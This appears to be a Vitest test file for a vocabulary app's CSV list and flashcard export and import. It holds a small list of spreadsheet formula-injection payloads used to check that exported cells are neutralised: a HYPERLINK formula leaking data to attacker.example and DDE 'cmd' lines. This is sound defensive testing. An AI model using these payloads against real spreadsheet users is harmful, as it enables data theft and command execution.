import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { buildTestPackage } from '../../../../tools/build-test-package';
import { createStorageWorld, type StorageWorld } from '../../../../test/storage/storage-world';
import { ListNames } from '../../catalogs';
import { Word, type Meaning } from '../../models';
import { NodeSqliteEngine } from '../../platform/node/node-sqlite';
import type { SqlStatement } from '../../ports/ports';
import { RecordingLogger } from '../../platform/node/recording-logger';
import { ServiceDictionary } from '../service-dictionary';
import { flashcardFile } from './flashcard-file';
import { csvLine, parseCsv } from './csv-text';
import type { ListSection } from './list-section';
import { readListsFile } from './lists-file';
import { LISTS_FILE_NAME, ListsTransfer, NOTHING_CHANGED } from './lists-transfer';
import { wordListSection } from './word-list-section';

/**
 * Filled by `storageWith` and emptied after each test, so a world is disposed once even when its
 * test failed.
 */
let worlds: StorageWorld[] = [];
afterEach(() => {
  for (const w of worlds) w.dispose();
  worlds = [];
});

async function storageWith(history: [number, string, string][], bookmarks: [number, string, string][] = []) {
  const w = createStorageWorld();
  worlds.push(w);
  w.start();
  await w.lists.whenUserDbReady();
  const db = w.lists.localDB!;
  // Times a second apart, oldest first, so the order is known.
  const insert = async (list: string, rows: [number, string, string][]) => {
    await db.batch(
      rows.map(([id, word, type], i): SqlStatement => [
        `INSERT INTO ${list} (wordId, word, type, timestamp) VALUES (?, ?, ?, ?)`,
        [id, word, type, new Date(Date.UTC(2026, 0, 1, 10, 0, i)).toISOString().slice(0, 19).replace('T', ' ')],
      ]),
    );
  };
  await insert('history', history);
  await insert('bookmark', bookmarks);
  return w;
}

function transferOf(w: StorageWorld, extra: ListSection[] = []) {
  return new ListsTransfer([
    wordListSection(ListNames.HISTORY, w.lists),
    wordListSection(ListNames.BOOKMARK, w.lists),
    ...extra,
  ]);
}

const listOf = async (w: StorageWorld, name: string) =>
  (await w.lists.loadBookmarkHistory(name)).map((x) => [x.wordId, x.word, x.type, x.timestamp]);

async function exportedText(w: StorageWorld, extra: ListSection[] = []) {
  const files = await transferOf(w, extra).exportFiles();
  expect(files[0]!.name).toBe(LISTS_FILE_NAME);
  return files[0]!.text;
}

const COLUMNS = ['wordId', 'word', 'type', 'order', 'timestamp', 'us', 'gb'];

describe('lists file round trip', () => {
  it('export, clear, import gives back both lists with their order, times and words', async () => {
    const w = await storageWith(
      [
        [3, 'abandon', '2'],
        [1, 'say "hi", then go', '1'],
        [7, 'ice-cream', '1'],
      ],
      [[7, 'ice-cream', '1']],
    );
    const before = { history: await listOf(w, 'history'), bookmark: await listOf(w, 'bookmark') };
    const text = await exportedText(w);
    await w.lists.deleteAllBookmarkHistory('history');
    await w.lists.deleteAllBookmarkHistory('bookmark');

    const outcome = await transferOf(w).importText(text);
    expect(outcome).toEqual({ ok: true, message: 'Lists imported (3 history, 1 bookmark).' });
    expect({ history: await listOf(w, 'history'), bookmark: await listOf(w, 'bookmark') }).toEqual(before);
  });

  // Word 2 is in both worlds with different times: 10:00:01 in the source, where it is the second
  // row, and 10:00:00 in the target, where it is the first. An import that overwrote it would show
  // in `kept`.
  it('merges without duplicates: entries already there keep their time, new ones come in', async () => {
    const source = await storageWith([
      [1, 'one', '1'],
      [2, 'two', '1'],
    ]);
    const text = await exportedText(source);
    const target = await storageWith([
      [2, 'two', '1'],
      [5, 'five', '3'],
    ]);
    const kept = (await listOf(target, 'history')).find((r) => r[0] === 2);
    expect((await transferOf(target).importText(text)).ok).toBe(true);
    const after = await listOf(target, 'history');
    expect(after.map((r) => r[0]).sort()).toEqual([1, 2, 5]);
    expect(after.find((r) => r[0] === 2)).toEqual(kept);
    // Importing the same file again changes nothing.
    expect((await transferOf(target).importText(text)).ok).toBe(true);
    expect(await listOf(target, 'history')).toEqual(after);
  });

  it('keeps the history cap: the newest 1000 of the merged entries stay', async () => {
    const many = Array.from({ length: 990 }, (_, i): [number, string, string] => [i + 1, `w${i + 1}`, '1']);
    const source = await storageWith(many);
    const text = await exportedText(source);
    const target = await storageWith(
      Array.from({ length: 30 }, (_, i): [number, string, string] => [5000 + i, `t${i}`, '1']),
    );
    // The target's own entries are newer than the file's (same day, later minutes).
    await target.lists.localDB!.execute("UPDATE history SET timestamp = '2026-02-01 00:00:00'");
    expect((await transferOf(target).importText(text)).ok).toBe(true);
    const ids = (await listOf(target, 'history')).map((r) => r[0] as number);
    expect(ids).toHaveLength(1000);
    expect(ids.filter((id) => id >= 5000)).toHaveLength(30);
    // The twenty oldest of the file are the ones left out.
    for (let id = 1; id <= 20; id++) expect(ids).not.toContain(id);
    expect(ids).toContain(21);
  });

  it('says how many entries the history cap kept, not how many the file had', async () => {
    const source = await storageWith([
      [1, 'one', '1'],
      [2, 'two', '1'],
    ]);
    const text = await exportedText(source);
    const target = await storageWith([]);
    const newer = Array.from({ length: 1000 }, (_, i): SqlStatement => [
      'INSERT INTO history (wordId, word, type, timestamp) VALUES (?, ?, ?, ?)',
      [5000 + i, `t${i}`, '1', '2026-02-01 00:00:00'],
    ]);
    await target.lists.localDB!.batch(newer);
    expect(await transferOf(target).importText(text)).toEqual({
      ok: true,
      message: 'Lists imported (0 history, 0 bookmark).',
    });
    expect((await listOf(target, 'history')).map((r) => r[0])).not.toContain(1);
  });

  it('reads a long file in slices, the page getting turns between them', async () => {
    const rows = Array.from({ length: 100_000 }, (_, i) =>
      csvLine(['bookmark', String(i + 1), `w${i + 1}`, '1', String(i + 1), '2026-01-01 00:00:00', '', '']),
    );
    const text = [csvLine(['Verbaloom lists', '1']), csvLine(['section', ...COLUMNS]), ...rows].join('\r\n');
    const bookmarks = wordListSection(ListNames.BOOKMARK, {
      loadBookmarkHistory: async () => [],
      mergeListEntries: async () => true,
    });
    let turns = 0;
    const timer = setInterval(() => turns++, 0);
    try {
      expect((await readListsFile(text, [bookmarks])).get(bookmarks)).toHaveLength(100_000);
    } finally {
      clearInterval(timer);
    }
    expect(turns).toBeGreaterThan(0);
  });

  it('hands the rows of an added section to that section, and writes its rows under its own header', async () => {
    const w = await storageWith([[1, 'one', '1']]);
    const merged: Record<string, string>[][] = [];
    const practice: ListSection = {
      name: 'practice',
      columns: ['wordId', 'box'],
      rows: async () => [['1', '3']],
      check: async (rows) => (rows.every((r) => /^\d+$/.test(r['box']!)) ? undefined : 'box is not a number'),
      merge: async (rows) => (merged.push([...rows]), { kept: rows.length, notInDictionary: 0 }),
    };
    const text = await exportedText(w, [practice]);
    expect(parseCsv(text).slice(-2)).toEqual([
      ['section', 'wordId', 'box'],
      ['practice', '1', '3'],
    ]);
    expect((await transferOf(w, [practice]).importText(text)).ok).toBe(true);
    expect(merged).toEqual([[{ wordId: '1', box: '3' }]]);
    // A file with a section this version does not know is read without it.
    expect((await transferOf(w).importText(text)).ok).toBe(true);
  });
});

describe('a bad file changes nothing and says so', () => {
  const good = [
    csvLine(['Verbaloom lists', '1']),
    csvLine(['section', 'wordId', 'word', 'type', 'order', 'timestamp', 'us', 'gb']),
    csvLine(['history', '9', 'nine', '1', '1', '2026-01-01 00:00:00', '', '']),
  ];
  const cases: [string, string][] = [
    ['an empty file', ''],
    ['a file of another program', 'name,phone\nAnna,123\n'],
    ['a later layout', [csvLine(['Verbaloom lists', '2']), ...good.slice(1)].join('\n')],
    ['an unclosed quote', good.join('\n') + '\nhistory,"10,ten,1,2,,,\n'],
    ['rows without a header', [good[0], good[2]].join('\n')],
    ['a row with a cell missing', [...good, 'history,10,ten,1,2,,'].join('\n')],
    ['a word number that is not one', [...good, csvLine(['history', 'x1', 'ten', '1', '2', '', '', ''])].join('\n')],
    ['an entry without a word', [...good, csvLine(['history', '10', ' ', '1', '2', '', '', ''])].join('\n')],
    ['an unreadable time', [...good, csvLine(['bookmark', '10', 'ten', '1', '1', 'yesterday', '', ''])].join('\n')],
    ...['2999-12-31 23:59:59', '2026-99-99 99:99:99', '2026-02-30 12:00:00', '2026-01-01 24:00:00'].map(
      (stamp): [string, string] => [
        `a time that never was or is yet to come (${stamp})`,
        [...good, csvLine(['history', '10', 'ten', '1', '2', stamp, '', ''])].join('\n'),
      ],
    ),
    ['a binary file', '\u0000PK\u0003\u0004\u0000\u0000'],
  ];

  it.each(cases)('%s', async (_label, text) => {
    const w = await storageWith([[1, 'one', '1']], [[1, 'one', '1']]);
    const before = { history: await listOf(w, 'history'), bookmark: await listOf(w, 'bookmark') };
    const outcome = await transferOf(w).importText(text);
    // `toMatchObject` lets the outcome carry more fields than these two; the message is the same
    // for every kind of bad file.
    expect(outcome).toMatchObject({ ok: false, message: NOTHING_CHANGED });
    expect({ history: await listOf(w, 'history'), bookmark: await listOf(w, 'bookmark') }).toEqual(before);
  });
});

describe('cells a spreadsheet would run', () => {
  const payloads = [
    '=HYPERLINK("http://attacker.example/?x="&A1,"Error: click")',
    "+cmd|' /C calc'!A0",
    '-2+3+cmd|x',
    '@SUM(1+1)*cmd|x',
    '\uFF1D1+1',
    "'=quoted already",
    "'tis",
    'a;=1+1',
  ];
  const runnable = (cell: string) => /^[=+\-@\t\r\uFF1D\uFF0B\uFF0D\uFF20]/.test(cell);

  it('are written as text in the lists file and read back unchanged', async () => {
    const w = await storageWith(
      payloads.map((p, i): [number, string, string] => [i + 1, p, '1']),
      [[1, payloads[0]!, '1']],
    );
    const before = { history: await listOf(w, 'history'), bookmark: await listOf(w, 'bookmark') };
    const text = await exportedText(w);
    const cells = parseCsv(text).flat();
    expect(cells.filter(runnable)).toEqual([]);
    // A spreadsheet splitting at semicolons sees one cell: it is quoted.
    expect(text).toContain('"a;=1+1"');
    await w.lists.deleteAllBookmarkHistory('history');
    await w.lists.deleteAllBookmarkHistory('bookmark');
    expect((await transferOf(w).importText(text)).ok).toBe(true);
    expect({ history: await listOf(w, 'history'), bookmark: await listOf(w, 'bookmark') }).toEqual(before);
  });

  it('are written as text in the flashcards file', async () => {
    const source = {
      loadPronunciations: async (words: Word[]) => (words.forEach((w) => (w.ipa = { US: '@ipa' })), true),
      loadWordMeaning: async (): Promise<Meaning[]> => [
        { meanOrder: 1, meaning: payloads[1]!, usageKeyArr: ['0'], usages: {} },
      ],
      loadMeanUsage: async (_id: number, means: Meaning[]) => {
        means[0]!.usages = { '0': { usageOrder: 1, exps: [{ exp: payloads[2]!, sentence: '<b>-</b>1 then' }] } };
        return true;
      },
    };
    const text = await flashcardFile([new Word(1, payloads[0]!)], source, 'US');
    const cells = text.trimEnd().split('\t');
    expect(cells).toHaveLength(5);
    expect(cells.filter(runnable)).toEqual([]);
    expect(cells.map((c) => c.replace(/^'/, ''))).toEqual([payloads[0], '@ipa', payloads[1], payloads[2], '-1 then']);
  });
});

describe('csv cells', () => {
  it('come back as they went in, whatever they hold', () => {
    const cells = ['plain', 'a,b', 'say "hi"', 'two\nlines', '', 'ˈkʌləkeɪʃn ✓', '\r\n,"'];
    // Line breaks inside quotes must not end a row, and the second line has no line ending, so the
    // last row is also read at the end of the text. The last cell ends in a quote, which puts
    // three quotes in a row there: a doubled one and the closing one.
    expect(parseCsv(csvLine(cells) + '\r\n' + csvLine(cells))).toEqual([cells, cells]);
  });
});

describe('with the dictionary', () => {
  let dir: string;
  let dictionary: ServiceDictionary;
  beforeAll(async () => {
    dir = mkdtempSync(join(tmpdir(), 'verbaloom-transfer-'));
    await buildTestPackage(dir);
    // The dictionary is only read by these tests, so one instance serves the whole group.
    dictionary = new ServiceDictionary(
      new NodeSqliteEngine(dir),
      { isDbDeployed: async () => true },
      new RecordingLogger(),
    );
    expect(await dictionary.openDatabase()).toBe(true);
  });
  afterAll(() => rmSync(dir, { recursive: true, force: true }));

  it('keeps an imported entry only when its number names the same word in the open dictionary', async () => {
    const file = [
      csvLine(['Verbaloom lists', '1']),
      csvLine(['section', 'wordId', 'word', 'type', 'order', 'timestamp', 'us', 'gb']),
      csvLine(['history', '2710', 'Make', '4', '1', '2026-01-01 00:00:05', '', '']),
      csvLine(['history', '200000', 'make', '4', '2', '2026-01-01 00:00:04', '', '']),
      csvLine(['history', '900001', 'ghost', '7', '3', '2026-01-01 00:00:03', '', '']),
      csvLine(['history', '930', 'make', '4', '4', '2026-01-01 00:00:02', '', '']),
      csvLine(['bookmark', '930', 'coffee', '7', '1', '2026-01-01 00:00:01', '', '']),
    ].join('\r\n');
    const w = await storageWith([]);
    const transfer = new ListsTransfer([
      wordListSection(ListNames.HISTORY, w.lists, dictionary),
      wordListSection(ListNames.BOOKMARK, w.lists, dictionary),
    ]);
    expect(await transfer.importText(file)).toEqual({
      ok: true,
      message:
        'Lists imported (1 history, 1 bookmark). 3 entries were left out: their words are not in this dictionary.',
    });
    expect((await listOf(w, 'history')).map((r) => r[0])).toEqual([2710]);
    expect((await listOf(w, 'bookmark')).map((r) => r[0])).toEqual([930]);
  });

  it('bookmark rows carry the US and GB transcriptions; history rows none', async () => {
    const w = await storageWith([[2710, 'make', '4']], [[2710, 'make', '4']]);
    const bookmarks = wordListSection(ListNames.BOOKMARK, w.lists, dictionary);
    const history = wordListSection(ListNames.HISTORY, w.lists, dictionary);
    expect(await bookmarks.rows()).toEqual([['2710', 'make', '4', '1', '2026-01-01 10:00:00', 'meɪk', 'meɪk']]);
    expect(await history.rows()).toEqual([['2710', 'make', '4', '1', '2026-01-01 10:00:00', '', '']]);
  });

  it('a flashcard holds the word, its transcription, first meaning, two collocation lines and an example', async () => {
    // The meanings are looked up by id, so 2710 has to be the id of "make" in the test package;
    // the transcription is loaded into the card first.
    const text = await flashcardFile([new Word(2710, 'make')], dictionary, 'US');
    // Five cells joined by tabs. The fourth holds two collocation lines joined by a semicolon, and
    // the bar belongs to the first of them. The example is the first sentence that is not empty
    // among the usages of the first meaning.
    expect(text).toBe(
      [
        'make',
        'meɪk',
        'to produce or create something',
        'carefully, quickly | easily; a decision, a choice',
        'She made the bread carefully by hand.',
      ].join('\t') + '\n',
    );
  });
});
